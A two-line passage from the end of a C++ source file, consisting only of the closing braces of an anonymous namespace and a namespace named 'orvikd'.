}  // namespace
}  // namespace orvikd
